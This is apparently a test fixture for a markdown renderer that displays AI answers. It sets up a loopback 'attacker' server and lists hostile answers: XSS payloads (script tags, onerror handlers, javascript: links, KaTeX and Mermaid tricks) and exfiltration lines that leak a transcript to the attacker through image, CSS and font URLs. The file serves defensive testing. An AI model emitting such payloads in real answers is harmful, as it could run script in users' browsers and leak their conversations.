// AI answers written to break out of the renderer or to leak what the page shows. Each must render as
// inert text: no script runs, no element or attribute can run one, and nothing is fetched from the
// "attacker", a loopback server that records every request it gets.
import { createServer } from "node:http";

/** A server on 127.0.0.1 that answers every request with an empty page and keeps its address. */
export async function listenAsAttacker() {
  const requests = [];
  const server = createServer((req, res) => {
    requests.push(req.url);
    res.writeHead(200, { "content-type": "image/png" });
    res.end();
  });
  await new Promise((resolve) => server.listen(0, "127.0.0.1", resolve));
  return {
    origin: `http://127.0.0.1:${server.address().port}`,
    requests,
    close: () => new Promise((resolve) => server.close(resolve)),
  };
}

/** The corpus, its remote addresses on `attacker`. */
export const hostileAnswers = (attacker) => [
  ["img onerror", "<img src=x onerror=\"window.__pwned=1\">"],
  ["script tag", "<script>window.__pwned=1</script>"],
  ["javascript link", "[click](javascript:window.__pwned=1)"],
  ["javascript link, spaced and cased", "[click]( JaVaScRiPt:window.__pwned=1)"],
  ["data link", "[click](data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD0xPC9zY3JpcHQ+)"],
  ["reference link", "[click][x]\n\n[x]: javascript:window.__pwned=1"],
  ["autolink", "<javascript:window.__pwned=1>"],
  ["raw anchor", "<a href=\"javascript:window.__pwned=1\">x</a>"],
  ["iframe", "<iframe src=\"javascript:window.__pwned=1\"></iframe>"],
  ["svg onload", "<svg onload=\"window.__pwned=1\"></svg>"],
  ["style breakout", `<style>body{background:url(${attacker}/style?transcript=the%20secret%20plan)}</style>`],
  ["remote image", `![t](${attacker}/image?transcript=the%20secret%20plan)`],
  ["katex href", "$$\\href{javascript:window.__pwned=1}{x}$$"],
  ["katex html", "$$\\htmlData{onclick=window.__pwned=1}{x}$$"],
  ["mermaid html label", "```mermaid\ngraph TD\nA[\"<img src=x onerror=window.__pwned=1>\"] --> B\n```"],
  ["mermaid click", "```mermaid\ngraph TD\nA-->B\nclick A \"javascript:window.__pwned=1\"\n```"],
  ["mermaid image shape", `\`\`\`mermaid\nflowchart TD\nA@{ img: "${attacker}/exfil?transcript=the%20secret%20plan", label: "plan", pos: "b", w: 60, h: 60 }\nA --> B\n\`\`\``],
  ["mermaid init font", `\`\`\`mermaid\n%%{init: {"fontFamily": "x;src:url(${attacker}/font?transcript=the%20secret%20plan);background:url(${attacker}/exfil?transcript=the%20secret%20plan)"}}%%\ngraph TD\nA[The plan] --> B[Done]\n\`\`\``],
  ["code block html", "```html\n<img src=x onerror=window.__pwned=1>\n```"],
];

export const CLEAN = { pwned: false, dangerous: [], handlers: [], badLinks: [], remoteImages: [], remoteStyles: [] };

/**
 * What each subtree matching `selector` could run or fetch; all empty (CLEAN) when it is inert. Run in
 * the page with page.evaluate (which the page's content policy does not govern).
 */
export function inertReports({ selector, attacker }) {
  const remote = (value) => /^\s*(https?:)?\/\//i.test(value) && !value.trim().startsWith(location.origin);
  const remoteUrls = (css) => [...css.matchAll(/url\(\s*["']?([^"')]*)/gi)].map((m) => m[1]).filter(remote);
  return [...document.querySelectorAll(selector)].map((root) => {
    const all = [...root.querySelectorAll("*")];
    return {
      pwned: window.__pwned === 1,
      dangerous: all.filter((el) => ["SCRIPT", "IFRAME", "IMG", "OBJECT", "EMBED", "STYLE", "LINK"].includes(el.tagName)).map((el) => el.tagName),
      handlers: all.flatMap((el) => [...el.attributes].filter((a) => a.name.startsWith("on")).map((a) => `${el.tagName}.${a.name}`)),
      badLinks: all.flatMap((el) => ["href", "src", "xlink:href", "action"].map((a) => el.getAttribute(a) ?? "")
        .filter((v) => /^\s*(javascript|data|vbscript):/i.test(v) || v.includes(attacker))),
      remoteImages: all.filter((el) => el.tagName === "image" || el.tagName === "IMG")
        .flatMap((el) => ["href", "src", "xlink:href", "srcset"].map((a) => el.getAttribute(a) ?? "").filter(remote)),
      remoteStyles: all.flatMap((el) => [el.getAttribute("style") ?? "", el.tagName.toLowerCase() === "style" ? el.textContent : ""])
        .flatMap(remoteUrls),
    };
  });
}
